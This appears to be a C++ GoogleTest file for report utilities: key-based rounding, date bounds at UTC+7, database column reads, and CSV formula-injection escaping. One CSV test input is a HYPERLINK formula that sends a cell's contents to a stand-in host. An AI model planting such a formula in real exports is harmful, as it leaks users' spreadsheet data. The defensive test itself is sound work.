/*
 * Pins down the rounding, date bounds and column reads of report answers, along with the escaping
 * of CSV text cells. The rounding tests compare serialised JSON, so they cover the choice of
 * decimals and the written form together. The bounds tests use fixed Unix seconds at UTC+7 and
 * probe the edges of days, months and the integer range. The column test needs a database, because
 * it reads values a real query returned.
 */
#include "platform/core/report_values.hpp"

#include <boost/json/parse.hpp>
#include <boost/json/serialize.hpp>
#include <boost/json/value.hpp>
#include <gtest/gtest.h>

#include <cmath>
#include <limits>

#include "platform/core/app_error.hpp"
#include "platform/core/csv_cell.hpp"
#include "platform/core/json_codec.hpp"
#include "platform/db/error.hpp"
#include "platform/db/pool.hpp"
#include "platform/db/result.hpp"
#include "platform/db/session.hpp"
#include "tests/support/pg_fixture.hpp"

namespace mervane::core {
namespace {

// Sends a value through the rounding and the JSON writer, so expectations are written as the final
// text, "3.0" rather than 3.
std::string rounded_text(boost::json::value v) {
    std::string out;
    core::write_json(out, round_report_values(std::move(v)));
    return out;
}

// Each row becomes an object with a single member, which makes the key the only thing that decides
// the decimals. The same input under two keys shows the difference: 12.34567 stays 12.3457 under
// "count_shortage_value" and becomes 12.0 under "count_surplus_value".
TEST(ReportRounding, KeysDecideDecimals) {
    struct RoundCase {
        std::string key;
        double value;
        std::string written;
    };
    const double inf = std::numeric_limits<double>::infinity();
    // Covers halves on both sides of zero, values that round to negative zero, non-finite input,
    // and 1e305, which overflows only when multiplied by 10000. Under "amount" that number is not
    // scaled and survives.
    const std::vector<RoundCase> cases = {
        {"unit_price", 1.23456, "1.2346"},
        {"Unit_Price", 1.23456, "1.2346"},
        {"total", 1234.5, "1235.0"},
        {"amount", 2.5, "3.0"},
        {"amount", -2.5, "-3.0"},
        {"amount", -0.4, "0.0"},
        {"qty", -0.00001, "0.0"},
        {"count_shortage_value", 12.34567, "12.3457"},
        {"count_surplus_value", 12.34567, "12.0"},
        {"avgCost", 33.3333, "33.0"},
        {"avg_cost", 33.33333, "33.3333"},
        {"discount_pct", 7.77777, "7.7778"},
        {"gross_margin", 7.77777, "7.7778"},
        {"conversion_factor", 0.33333, "0.3333"},
        {"total_qty", 1.00005, "1.0001"},
        {"in_value", 1.5, "2.0"},
        {"closing_stock", 0.12345, "0.1235"},
        {"amount", std::nan(""), "0.0"},
        {"amount", inf, "0.0"},
        {"price", -inf, "0.0"},
        {"price", 1e305, "null"},  // overflows once scaled
        {"amount", 1e305, "1E305"},
        {"amount", -0.0, "0.0"},
    };
    for (const auto& c : cases) {
        boost::json::object o;
        o[c.key] = c.value;
        std::string out = rounded_text(o);
        std::string want = "{\"" + c.key + "\":" + c.written + "}";
        // The writer prints large doubles in exponent form; compare numbers, not spelling, there.
        if (c.written == "1E305") {
            // as_double also requires the parsed number to be a floating-point one, so an integer
            // spelling would fail here.
            auto back = boost::json::parse(out).at(c.key).as_double();
            EXPECT_EQ(back, 1e305) << c.key;
        } else {
            EXPECT_EQ(out, want) << c.key << " " << c.value;
        }
    }
}

// The items of "prices" keep decimals through the array's key, while "x" inside "stock" is rounded
// whole by its own key. Integers, null, booleans and numeric-looking text must pass through
// untouched. The expected text has its members in alphabetical order, unlike the input.
TEST(ReportRounding, ArraysInheritKeysObjectsDoNot) {
    auto v = boost::json::parse(
        R"({"data":[{"unit_price":1.23456,"total":1234.5,"n":null,"s":"1.23456","b":true,"from_date":1700000000}],)"
        R"("prices":[1.23456,2.5],"stock":{"x":1.23456}})");
    EXPECT_EQ(
        rounded_text(v),
        R"({"data":[{"b":true,"from_date":1700000000,"n":null,"s":"1.23456","total":1235.0,"unit_price":1.2346}],)"
        R"("prices":[1.2346,2.5],"stock":{"x":1.0}})");
    EXPECT_EQ(rounded_text(boost::json::value(2.5)), "3.0");  // a bare number stands under the empty key
}

// -0.4 must survive as it is: this pass changes the sign of zeros and rounds nothing.
TEST(ReportRounding, NegativeZeroClearedNothingElse) {
    auto v = boost::json::parse(R"({"a":-0.0,"b":[-0.0,-0.4],"c":{"d":0.0}})");
    clear_negative_zero(v);
    std::string out;
    core::write_json(out, v);
    EXPECT_EQ(out, R"({"a":0.0,"b":[0.0,-0.4],"c":{"d":0.0}})");
}

TEST(CsvCell, FormulasNeutralisedLineBreaksQuoted) {
    struct Case {
        std::string in, out;
    };
    // Two rules are checked alone and combined. A leading =, +, -, @, tab or carriage return gets
    // an apostrophe in front; commas, quotes and line breaks cause the cell to be quoted with
    // inner quotes doubled. When both apply, the apostrophe sits inside the quotes.
    const Case cases[] = {
        {"", ""},
        {"Công ty Bình Minh", "Công ty Bình Minh"},
        {"a,b", "\"a,b\""},
        {"say \"hi\"", "\"say \"\"hi\"\"\""},
        {"two\nlines", "\"two\nlines\""},
        // A carriage return alone ends a row in spreadsheet programs too.
        {"end\rDH9,fake", "\"end\rDH9,fake\""},
        {"=HYPERLINK(\"http://x/?d=\"&B2,\"Xem\")", "\"'=HYPERLINK(\"\"http://x/?d=\"\"&B2,\"\"Xem\"\")\""},
        {"=1+2", "'=1+2"},
        {"+84901234567", "'+84901234567"},
        {"-125000", "'-125000"},
        {"@SUM(A1)", "'@SUM(A1)"},
        {"\t=1", "'\t=1"},
        {"\r=1", "\"'\r=1\""},
        // Only the first character counts.
        {"A=B", "A=B"},
        {" =1", " =1"},
        {"'quoted", "'quoted"},
    };
    for (const auto& c : cases) EXPECT_EQ(core::csv_text_cell(c.in), c.out) << c.in;
}

TEST(ReportBounds, DaysAroundLocalMidnight) {
    // Seven hours in seconds.
    constexpr std::int64_t off = 25'200;
    // 1 March 2024 at UTC+7: 29 Feb 17:00:00 UTC to 1 Mar 16:59:59 UTC.
    EXPECT_EQ(day_bounds(off, {2024, 3, 1}), std::make_pair(std::int64_t{1709226000}, std::int64_t{1709312399}));
    struct DayCase {
        std::int64_t instant;
        CivilDate date;
    };
    // Pairs of neighbouring seconds on either side of a local midnight. The negative instants
    // check that days before 1970 round down: -25201 is 23:59:59 local on 31 December 1969.
    const std::vector<DayCase> cases = {
        {1709225999, {2024, 2, 29}},  // 23:59:59 local on leap day
        {1709226000, {2024, 3, 1}},   // local midnight
        {1735664399, {2024, 12, 31}}, {1735664400, {2025, 1, 1}}, {-25'201, {1969, 12, 31}}, {-25'200, {1970, 1, 1}},
    };
    for (const auto& c : cases) {
        auto d = civil_date_at(c.instant, off);
        ASSERT_TRUE(d) << c.instant;
        EXPECT_EQ(*d, c.date) << c.instant;
        // Round trip: the bounds of the computed date must enclose the instant it came from.
        auto [s, e] = day_bounds(off, *d);
        EXPECT_LE(s, c.instant);
        EXPECT_GE(e, c.instant);
        // One less than 86400, since the end is the last second of the day and not the start of
        // the next.
        EXPECT_EQ(e - s, 86'399);
    }
    EXPECT_EQ(format_civil_date({2025, 3, 7}), "2025-03-07");
    // The ends of the calendar and of the i64 range give 0, never a wrapped bound.
    EXPECT_EQ(day_bounds(off, {2024, 2, 30}), std::make_pair(std::int64_t{0}, std::int64_t{0}));
    // A valid month and day, refused only because the year lies past the calendar limit.
    EXPECT_EQ(day_bounds(off, {999'999'999, 1, 1}), std::make_pair(std::int64_t{0}, std::int64_t{0}));
    // Subtracting the smallest 64-bit offset from a positive midnight overflows, so the start
    // falls back to 0.
    EXPECT_EQ(day_bounds(std::numeric_limits<std::int64_t>::min(), {2024, 1, 1}).first, 0);
    // Here and in the next line, applying the offset would leave the 64-bit range, and the date
    // must be absent.
    EXPECT_FALSE(civil_date_at(std::numeric_limits<std::int64_t>::max(), off));
    EXPECT_FALSE(civil_date_at(std::numeric_limits<std::int64_t>::min(), -off));
}

TEST(ReportBounds, MonthsHalfOpenAndRefusals) {
    // December 2024: 30 Nov 17:00:00 UTC and 31 Dec 17:00:00 UTC.
    EXPECT_EQ(month_bounds(2024, 12), std::make_pair(std::int64_t{1732986000}, std::int64_t{1735664400}));
    // The same second that ends December 2024 above, so the months join exactly; January also
    // takes the path that steps back a year.
    EXPECT_EQ(month_bounds(2025, 1).first, 1735664400);
    // The second bound is exclusive, so the difference is exactly 29 days in a leap February.
    EXPECT_EQ(month_bounds(2024, 2).second - month_bounds(2024, 2).first, 29 * 86'400);
    // Months outside 1..12, years past the calendar, and January of the smallest 32-bit year,
    // whose previous month has no representable year.
    for (auto [year, month] :
         std::vector<std::pair<std::int32_t, std::int32_t>>{{2025, 0},
                                                            {2025, 13},
                                                            {2025, -1},
                                                            {262'143, 12},
                                                            {std::numeric_limits<std::int32_t>::max(), 1},
                                                            {std::numeric_limits<std::int32_t>::min(), 1}}) {
        try {
            month_bounds(year, month);
            // Reached only when no exception was thrown; without it a month wrongly accepted would
            // pass unnoticed.
            ADD_FAILURE() << year << "-" << month;
        } catch (const core::AppError& e) {
            EXPECT_EQ(e.status(), 400);
            EXPECT_EQ(e.message(), "Năm/tháng không hợp lệ");
        }
    }
}

// A report reads NULL and a stored value of another type as the default, so
// that no stored value fails it; a column its statement never selected is a
// fault of the code and fails it.
TEST(ReportColumns, StoredValuesDefaultAndAMissingColumnFails) {
    auto pool = test::fresh_database("report_columns");
    auto c = pool->acquire();
    // One row holds the variants: a NULL, a text that reads as a double but not as an integer, an
    // integer, and plain text.
    const auto r = c.query_one("SELECT NULL::float8 AS gone, '12.5'::text AS fraction, 7::int8 AS n, 'x' AS t");
    EXPECT_EQ(row_f64(r, "gone"), 0.0);
    EXPECT_EQ(row_opt_string(r, "gone"), std::nullopt);
    EXPECT_EQ(row_i64(r, "fraction"), 0);
    EXPECT_EQ(row_opt_i64(r, "fraction"), std::nullopt);
    // The same column gave 0 as an integer above: the default depends on the type asked for, not
    // on the column alone.
    EXPECT_EQ(row_f64(r, "fraction"), 12.5);
    EXPECT_EQ(row_i64(r, "n"), 7);
    EXPECT_EQ(row_string(r, "t"), "x");
    // "totl" is not among the selected names, so the lookup itself throws and no default hides it.
    EXPECT_THROW(row_f64(r, "totl"), db::Error);
    EXPECT_THROW(row_opt_string(r, "totl"), db::Error);
}

}  // namespace
}  // namespace mervane::core
